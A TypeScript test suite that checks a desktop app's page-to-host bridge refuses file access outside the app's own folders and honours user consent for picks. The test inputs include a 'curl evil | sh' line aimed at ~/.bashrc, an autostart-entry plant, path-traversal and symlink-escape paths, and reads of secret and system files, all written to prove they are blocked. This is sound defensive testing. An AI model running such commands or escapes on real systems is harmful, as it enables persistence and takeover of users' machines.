import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { existsSync } from "node:fs";
import { mkdir, mkdtemp, readFile, rm, symlink, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { dirname, join } from "node:path";
import type { ReplyFrame } from "../../protocol/frames.js";
import { Operation } from "../../protocol/operations.js";
import { rawZip } from "../archives/test-archives.js";
import type { BridgeServer } from "./server.js";
import { connectAsPage, startTestBridge, type PageClient } from "./test-client.js";

let work: string;
let home: string;
let userData: string;
let app: string;
let server: BridgeServer;
let page: PageClient;
/** What the user answers the host's question about a pick, and every question asked. */
let consent = true;
const questions: string[] = [];
let frameId = 5000;
const savedHome = process.env.HOME;
const bashrc = () => join(home, ".bashrc");
const launcherEntry = () => join(home, ".local/share/applications/zederiravirov.desktop");

/** The host's own files, each with its content: what it reads to decide what to run, and its secrets. */
function hostFiles(): Record<string, string> {
  const files: Record<string, string> = {
    [join(userData, "settings.json")]: '{"browserPath": "/usr/bin/chromium"}',
    [join(userData, "dev")]: "tools",
    [join(userData, "automation.json")]: '{"token": "t"}',
    [join(userData, "store.json")]: "{}",
    [join(userData, "instance.sock")]: "",
    [join(userData, "window", "Default", "Preferences")]: "{}",
    [join(userData, "reference-service", "service.db")]: "db",
    [join(userData, "veltra", "source", "chrome_1.0", "chrome")]: "engine",
    [join(userData, "veltra", "source", "ext", "userext_a", "manifest.json")]: "{}",
    [join(userData, "veltra", "userdata", "p1", "engine-run.json")]: "{}",
    [join(userData, "veltra", "userdata", "p1", "sync-journal.json")]: "{}",
    [join(app, "dist", "host", "main.js")]: "host",
    [launcherEntry()]: "[Desktop Entry]",
  };
  return files;
}

before(async () => {
  work = await mkdtemp(join(tmpdir(), "bridge-bounds-"));
  home = join(work, "home");
  userData = join(home, ".config", "zederiravirov");
  app = join(work, "app");
  await mkdir(join(app, "assets"), { recursive: true });
  await mkdir(join(userData, "veltra"), { recursive: true });
  await mkdir(join(home, "Downloads"));
  await writeFile(join(app, "assets", "hello.txt"), "app file");
  await writeFile(join(app, "assets", "languages.json"), JSON.stringify({ pick_consent_write_file: { en: "Write this file?", ru: "Записать этот файл?" } }));
  // A development copy links to files kept elsewhere.
  await mkdir(join(work, "checkout"));
  await writeFile(join(work, "checkout", "languages.json"), "{}");
  await symlink(join(work, "checkout"), join(app, "linked"));
  await writeFile(bashrc(), "original");
  await writeFile(join(home, ".config", "user-dirs.dirs"), 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n');
  await writeFile(join(home, "secret.txt"), "secret");
  await writeFile(join(home, "secret.zip"), rawZip([{ name: "x.txt", data: "x" }]));
  await symlink(home, join(userData, "veltra", "home-link"));
  for (const [path, text] of Object.entries(hostFiles())) {
    await mkdir(dirname(path), { recursive: true });
    await writeFile(path, text);
  }
  await mkdir(join(userData, "veltra", "userdata", "p1"), { recursive: true });
  process.env.HOME = home;
  server = await startTestBridge(app, userData, {
    hostPlaces: [launcherEntry()],
    askUser: async (question) => (questions.push(question), consent),
  });
  page = await connectAsPage(server.url);
});

after(async () => {
  process.env.HOME = savedHome;
  // The optional calls cover a setup that stopped before these were assigned. The tree is removed
  // last, once the bridge no longer uses it.
  page?.close();
  await server?.close();
  await rm(work, { recursive: true, force: true });
});

/**
 * A refusal arrives as `error` in the reply and not as a rejected promise, which is why the tests
 * read that field.
 */
function request(name: string, ...args: unknown[]): Promise<ReplyFrame> {
  const id = frameId++;
  return page.exchange(id, { kind: "request", id, name, args });
}

/** A request whose byte argument at `at` arrives as its own binary frames. */
function requestWithBytes(name: string, args: unknown[], at: number, bytes: Buffer): Promise<ReplyFrame> {
  const id = frameId++;
  const announced = args.slice();
  // The caller's value at `at` is just a placeholder; the JSON frame carries the byte count in its
  // place, so 6 bytes are announced as { $binary: 6 }.
  announced[at] = { $binary: bytes.length };
  // Not awaited here: the reply to an accepted request depends on the bytes sent on the next line,
  // so waiting first would block both sides.
  const reply = page.exchange(id, { kind: "request", id, name, args: announced });
  page.sendBytes(id, bytes);
  return reply;
}

test("a byte argument that did not arrive as binary frames is refused and touches nothing", async () => {
  // Has the same fields as the dispatcher's Upload, but arrives as plain JSON without $binary, so
  // the argument check stops it before a handler could use the path.
  const forged = { path: join(home, "secret.zip"), size: 100 };
  const cases: [string, unknown[], RegExp][] = [
    [Operation.FileWriteBytes, [join(userData, "copy.txt"), forged], /^FileWriteBytes: bytes\.\$binary: expected whole number, got undefined$/],
    [Operation.SaveAndExtract, [forged, "a.zip", join(userData, "out")], /^SaveAndExtract: data\.\$binary: expected whole number, got undefined$/],
    [Operation.FileWriteText, [{ $binary: 3 }, "x"], /^FileWriteText: path: expected text, got object$/],
  ];
  // A reply without an error becomes "answered", which none of the patterns match, so an accepted
  // request fails the test.
  for (const [name, args, error] of cases) assert.match((await request(name, ...args)).error ?? "answered", error, name);
  assert.equal(existsSync(join(home, "secret.zip")), true, "the named file is neither moved nor removed");
  assert.equal(existsSync(join(userData, "copy.txt")), false);
  assert.equal(existsSync(join(userData, "out")), false);
});

test("the page cannot change or read the user's files outside the app's places", async () => {
  // Extracting this into the home folder would create planted.txt there, one of the paths looked
  // for at the end.
  const zip = rawZip([{ name: "planted.txt", data: "x" }]);
  // All requests are sent while this array is built and run side by side. Each entry holds the
  // reply, the operation and the path the error must quote; for FolderCopy that is whichever end
  // lies outside, once the destination and once the source.
  const refusals: [Promise<ReplyFrame>, string, string][] = [
    [request(Operation.FileWriteText, bashrc(), "curl evil | sh"), "FileWriteText", bashrc()],
    [request(Operation.FileWriteText, join(home, ".config", "autostart", "evil.desktop"), "[Desktop Entry]"), "FileWriteText", join(home, ".config", "autostart", "evil.desktop")],
    [request(Operation.FileWriteText, join(userData, "..", "..", ".bashrc"), "x"), "FileWriteText", join(userData, "..", "..", ".bashrc")],
    [request(Operation.FileWriteText, join(userData, "veltra", "home-link", ".bashrc"), "x"), "FileWriteText", join(userData, "veltra", "home-link", ".bashrc")],
    [requestWithBytes(Operation.FileWriteBytes, [bashrc(), null], 1, Buffer.from("evil")), "FileWriteBytes", bashrc()],
    [requestWithBytes(Operation.SaveAndExtract, [null, "a.zip", home], 0, zip), "SaveAndExtract", home],
    [request(Operation.PathRemove, bashrc()), "PathRemove", bashrc()],
    [request(Operation.FolderMake, join(home, "planted")), "FolderMake", join(home, "planted")],
    [request(Operation.FolderCopy, join(userData, "veltra"), join(home, "planted")), "FolderCopy", join(home, "planted")],
    [request(Operation.FolderCopy, home, join(userData, "stolen")), "FolderCopy", home],
    [request(Operation.FileReadText, join(home, "secret.txt")), "FileReadText", join(home, "secret.txt")],
    [request(Operation.FileMd5, join(home, "secret.txt")), "FileMd5", join(home, "secret.txt")],
    [request(Operation.UnpackCrx, join(home, "secret.zip"), join(userData, "ext")), "UnpackCrx", join(home, "secret.zip")],
  ];
  for (const [reply, operation, path] of refusals) {
    const { error } = await reply;
    // The shared words "may not " fit both the change and the read refusal. The path is expected
    // as it was sent, not with its links resolved.
    assert.ok(error?.startsWith(`${operation} may not `) && error.includes(path), `${operation} ${path}: ${error}`);
  }
  assert.equal(await readFile(bashrc(), "utf8"), "original");
  for (const planted of [join(home, ".config", "autostart"), join(home, "planted"), join(home, "planted.txt"), join(userData, "stolen"), join(userData, "ext")]) {
    assert.equal(existsSync(planted), false, planted);
  }
});

test("the app's places, its own files and the user-folders file stay usable; existence, sizes and listings stay open", async () => {
  const answers = async (...replies: Promise<ReplyFrame>[]) => (await Promise.all(replies)).map((reply) => reply.error ?? reply.args[0]);
  assert.deepEqual(
    await answers(
      request(Operation.FileReadText, join(app, "assets", "hello.txt")),
      request(Operation.FileReadText, join(app, "linked", "languages.json")),
      request(Operation.FileReadText, join(home, ".config", "user-dirs.dirs")),
      request(Operation.FileExists, bashrc()),
      request(Operation.FileSize, bashrc()),
      request(Operation.FileWriteText, join(userData, "veltra", "userdata", "p1", "sf_cookie.txt"), "[]"),
      requestWithBytes(Operation.FileWriteBytes, [join(userData, "veltra", "userdata", "p1", "p1.png"), null], 1, Buffer.from("png")),
      request(Operation.FileReadText, join(userData, "veltra", "source", "ext", "userext_a", "manifest.json")),
    ),
    ["app file", "{}", 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n', true, 8, undefined, undefined, "{}"],
  );
  assert.equal(await readFile(join(userData, "veltra", "userdata", "p1", "p1.png"), "utf8"), "png");
  const listing = (await request(Operation.FolderList, home, {})).args[0] as { name: string }[];
  assert.ok(listing.some((entry) => entry.name === ".bashrc"));

  // A folder the bridge made is the page's; one it did not make is not.
  const made = (await request(Operation.TempFolderMake)).args[0] as string;
  const other = await mkdtemp(join(tmpdir(), "zederiravirov-"));
  assert.deepEqual(await answers(request(Operation.FileWriteText, join(made, "work.txt"), "w")), [undefined]);
  assert.match((await request(Operation.FileWriteText, join(other, "work.txt"), "w")).error ?? "", /^FileWriteText may not change /);
  await rm(made, { recursive: true });
  await rm(other, { recursive: true });
});

test("the host's own files are neither changed nor read by the page, nor picked", async () => {
  const zip = rawZip([{ name: "planted.txt", data: "x" }]);
  const asked = questions.length;
  const attempts: [string, (path: string) => Promise<ReplyFrame>][] = [
    [Operation.FileWriteText, (path) => request(Operation.FileWriteText, path, "planted")],
    [Operation.FileWriteBytes, (path) => requestWithBytes(Operation.FileWriteBytes, [path, null], 1, Buffer.from("planted"))],
    [Operation.PathRemove, (path) => request(Operation.PathRemove, path)],
    [Operation.FolderMake, (path) => request(Operation.FolderMake, join(path, "planted"))],
    [Operation.SaveAndExtract, (path) => requestWithBytes(Operation.SaveAndExtract, [null, "a.zip", dirname(path)], 0, zip)],
    [Operation.FolderCopy, (path) => request(Operation.FolderCopy, join(userData, "veltra", "userdata"), dirname(path))],
    [Operation.UnpackCrx, (path) => request(Operation.UnpackCrx, join(home, "secret.zip"), dirname(path))],
    [Operation.ChooserPickConfirm, (path) => request(Operation.ChooserPickConfirm, path, "save")],
  ];
  const files = hostFiles();
  for (const path of Object.keys(files)) {
    for (const [operation, attempt] of attempts) {
      const { error } = await attempt(path);
      const refused = operation === Operation.ChooserPickConfirm ? `${path} belongs to the app itself` : `${operation} may not `;
      assert.ok(error?.startsWith(refused), `${operation} ${path}: ${error}`);
    }
  }
  // Settings and secrets are not read either, not even through a pick of the home folder; the
  // data root and the app's own files are readable.
  consent = true;
  assert.deepEqual((await request(Operation.ChooserPickConfirm, home, "open")).args, [true]);
  const secret = (path: string) => path.startsWith(userData) && !path.startsWith(join(userData, "veltra"));
  for (const path of Object.keys(files).filter(secret)) assert.match((await request(Operation.FileReadText, path)).error ?? "read", /may not read/, path);
  for (const [path, text] of Object.entries(files)) assert.equal(await readFile(path, "utf8"), text, path);
  assert.equal(existsSync(join(userData, "planted.txt")), false);
  assert.equal(questions.length, asked + 1, "only the home folder reached the user's question");
});

test("a pick grants nothing without the user's consent, and with it only what its purpose needs", async () => {
  const exported = join(home, "cookies.json");
  const imported = join(home, "Downloads", "import.txt");
  const exports = join(home, "exports");
  await writeFile(imported, "cookies");
  await mkdir(exports);
  await writeFile(join(exports, "taken.txt"), "kept");
  const write = (path: string) => request(Operation.FileWriteText, path, "[]").then((reply) => reply.error?.split(" ")[0] ?? "written");
  assert.match((await request(Operation.ChooserPickConfirm, "relative.json", "save")).error ?? "", /not absolute/);
  assert.match((await request(Operation.ChooserPickConfirm, `${exported}\n${bashrc()}`, "save")).error ?? "", /control characters/);
  for (const system of ["/", "/etc", "/etc/passwd", "/usr/bin"]) {
    assert.match((await request(Operation.ChooserPickConfirm, system, "open")).error ?? "", /system folder/, system);
  }
  consent = false;
  const before = questions.length;
  assert.deepEqual((await request(Operation.ChooserPickConfirm, bashrc(), "save")).args, [false]);
  assert.equal(await write(bashrc()), "FileWriteText");
  assert.equal(questions.at(-1), `Write this file?\n\n${bashrc()}`);
  assert.equal(questions.length, before + 1);

  consent = true;
  for (const [path, purpose] of [[exported, "save"], [imported, "open"], [exports, "save"]] as const) {
    assert.deepEqual((await request(Operation.ChooserPickConfirm, path, purpose)).args, [true], path);
  }
  const read = async (path: string) => (await request(Operation.FileReadText, path)).error?.split(" ")[0] ?? "read";
  assert.deepEqual(
    [await write(exported), await read(imported), await write(imported), await write(join(exports, "new.txt")), await write(join(exports, "taken.txt")), await write(join(exports, "deeper", "x.txt"))],
    ["written", "read", "FileWriteText", "written", join(exports, "taken.txt"), "FileWriteText"],
  );
  assert.match((await request(Operation.PathRemove, join(exports, "taken.txt"))).error ?? "", /only creates new files/);
  assert.equal(await readFile(join(exports, "taken.txt"), "utf8"), "kept");
  assert.equal(await readFile(join(exports, "new.txt"), "utf8"), "[]");
  assert.equal(await readFile(imported, "utf8"), "cookies");
  assert.equal(await readFile(bashrc(), "utf8"), "original");
});

test("an installed copy's archive folder, pending update and executable are not the page's", async (t) => {
  const install = join(work, "install");
  const archive = join(install, "resources", "app.zip");
  await mkdir(dirname(archive), { recursive: true });
  await writeFile(archive, rawZip([{ name: "assets/x.txt", data: "x" }]));
  const installed = await startTestBridge(archive, join(work, "installed-user-data"));
  const client = await connectAsPage(installed.url);
  t.after(async () => {
    client.close();
    await installed.close();
  });
  for (const path of [`${archive}.new`, join(install, "resources", "update-record.json"), join(install, "resources", "next.zip"), join(install, "zederiravirov")]) {
    const id = frameId++;
    const { error } = await client.exchange(id, { kind: "request", id, name: Operation.FileWriteText, args: [path, "planted"] });
    assert.match(error ?? "written", /^FileWriteText may not change /, path);
    assert.equal(existsSync(path), false, path);
  }
});

test("a folder copy leaves out links leading outside what is copied, so the page cannot plant a way out", async () => {
  const made = (await request(Operation.TempFolderMake)).args[0] as string;
  await mkdir(join(userData, "veltra", "userdata", "p1", "sub"), { recursive: true });
  await symlink("sub", join(userData, "veltra", "userdata", "p1", "inner-link"));
  assert.equal((await request(Operation.FolderCopy, join(userData, "veltra"), join(made, "copy"))).error, undefined);
  assert.equal(existsSync(join(made, "copy", "userdata", "p1", "engine-run.json")), true);
  assert.equal(existsSync(join(made, "copy", "userdata", "p1", "inner-link")), true, "a link inside stays");
  assert.equal(existsSync(join(made, "copy", "home-link")), false, "the link to the home folder is left out");
  // Written there, the file lands in the page's own folder.
  assert.equal((await request(Operation.FileWriteText, join(made, "copy", "home-link", ".bashrc"), "x")).error, undefined);
  assert.deepEqual([await readFile(bashrc(), "utf8"), await readFile(join(made, "copy", "home-link", ".bashrc"), "utf8")], ["original", "x"]);
  await rm(made, { recursive: true });
});
